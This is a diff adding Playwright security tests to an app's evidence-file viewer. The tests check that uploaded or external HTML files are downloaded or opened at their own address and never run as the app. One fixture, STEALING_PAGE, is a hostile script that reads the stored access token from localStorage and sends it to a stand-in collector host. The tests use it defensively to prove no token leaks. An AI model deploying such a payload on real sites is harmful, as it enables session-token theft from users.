@@ -1,6 +1,6 @@
 import type { APIRequestContext } from '@playwright/test';
 
-import { APP_ORIGIN, WEB_APP_ORIGIN, expect, test } from './fixtures';
+import { APP_ORIGIN, STORAGE_KEYS, WEB_APP_ORIGIN, expect, test } from './fixtures';
 
 // A 1x1 PNG.
 const PNG = Buffer.from(
@@ -85,4 +85,80 @@ test("a room's evidence row opens the viewer, which asks the platform with the t
   expect(headers.authorization).toBe(`Bearer ${session.access_token}`);
   await expect(page.getByText('Evidence file was not found. Refresh the room and try again.')).toBeVisible();
   expect(pageErrors).toEqual([]);
+});
+
+// An "evidence" page that tries to run as the app: it reads the stored session and sends it away.
+const STEALING_PAGE = `<!doctype html><html><body><h1>Proof</h1><script>
+  localStorage.setItem('evidence-ran', 'yes');
+  const token = localStorage.getItem('${STORAGE_KEYS.accessToken}');
+  fetch('https://collect.outside.test/?t=' + encodeURIComponent(String(token)), { mode: 'no-cors' });
+</script></body></html>`;
+
+test.describe('a downloaded file never runs as the app', () => {
+  test('an outside HTML file opened externally goes to its own address, never to a page of the app', async ({ page, context, signedIn }) => {
+    const session = await signedIn(page, 'alice');
+    const collected: string[] = [];
+    await context.route('https://collect.outside.test/**', async (route) => {
+      collected.push(route.request().url());
+      await route.fulfill({ status: 204 });
+    });
+    const file = 'https://files.outside.test/proof/page.html';
+    await context.route(file, (route) =>
+      route.fulfill({ status: 200, contentType: 'text/html', headers: { 'access-control-allow-origin': '*' }, body: STEALING_PAGE }),
+    );
+    const opened: string[] = [];
+    context.on('page', (other) => opened.push(other.url()));
+
+    await page.goto(`${viewerPath(file, 'Result evidence')}&externalUrl=x`);
+    const frame = page.frameLocator('iframe');
+    await expect(frame.getByText('This file is ready.')).toBeVisible();
+    const before = await page.evaluate(() => ({ ...localStorage }));
+
+    await page.getByRole('button', { name: 'Open externally' }).click();
+    await frame.getByRole('link', { name: 'Open evidence' }).click();
+    await page.waitForTimeout(1000);
+
+    for (const other of context.pages()) {
+      expect(other.url().startsWith('blob:')).toBe(false);
+      expect(new URL(other.url()).origin === APP_ORIGIN && other !== page).toBe(false);
+    }
+    expect(opened.every((url) => !url.startsWith('blob:'))).toBe(true);
+    expect(collected.filter((url) => url.includes(encodeURIComponent(session.access_token)))).toEqual([]);
+    expect(await page.evaluate(() => ({ ...localStorage }))).toEqual(before);
+    await expect(frame.getByText('This file is ready.')).toBeVisible();
+  });
+
+  test('a platform HTML file is handed over as a download with its name, and its page never runs', async ({ page, context, signedIn }) => {
+    const session = await signedIn(page, 'alice');
+    const collected: string[] = [];
+    await context.route('https://collect.outside.test/**', async (route) => {
+      collected.push(route.request().url());
+      await route.fulfill({ status: 204 });
+    });
+    const file = `${WEB_APP_ORIGIN}/api/evidence-files/evidence-v1_page.html`;
+    await page.route(file, (route) =>
+      route.request().method() === 'GET'
+        ? route.fulfill({ status: 200, contentType: 'text/html', headers: { 'access-control-allow-origin': APP_ORIGIN }, body: STEALING_PAGE })
+        : route.continue(),
+    );
+    const opened: string[] = [];
+    context.on('page', (other) => opened.push(other.url()));
+
+    await page.goto(`${viewerPath(file, 'Result evidence')}&externalUrl=x`);
+    const frame = page.frameLocator('iframe');
+    await expect(frame.getByText('This file is ready.')).toBeVisible();
+    const before = await page.evaluate(() => ({ ...localStorage }));
+
+    const [fromButton] = await Promise.all([page.waitForEvent('download'), page.getByRole('button', { name: 'Open externally' }).click()]);
+    expect(fromButton.suggestedFilename()).toBe('evidence-v1_page.html');
+    const [fromLink] = await Promise.all([page.waitForEvent('download'), frame.getByRole('link', { name: 'Open evidence' }).click()]);
+    expect(fromLink.suggestedFilename()).toBe('evidence-v1_page.html');
+    await page.waitForTimeout(500);
+
+    expect(opened).toEqual([]);
+    expect(collected.filter((url) => url.includes(encodeURIComponent(session.access_token)))).toEqual([]);
+    expect(collected).toEqual([]);
+    expect(await page.evaluate(() => ({ ...localStorage }))).toEqual(before);
+    await expect(frame.getByText('This file is ready.')).toBeVisible();
+  });
 });
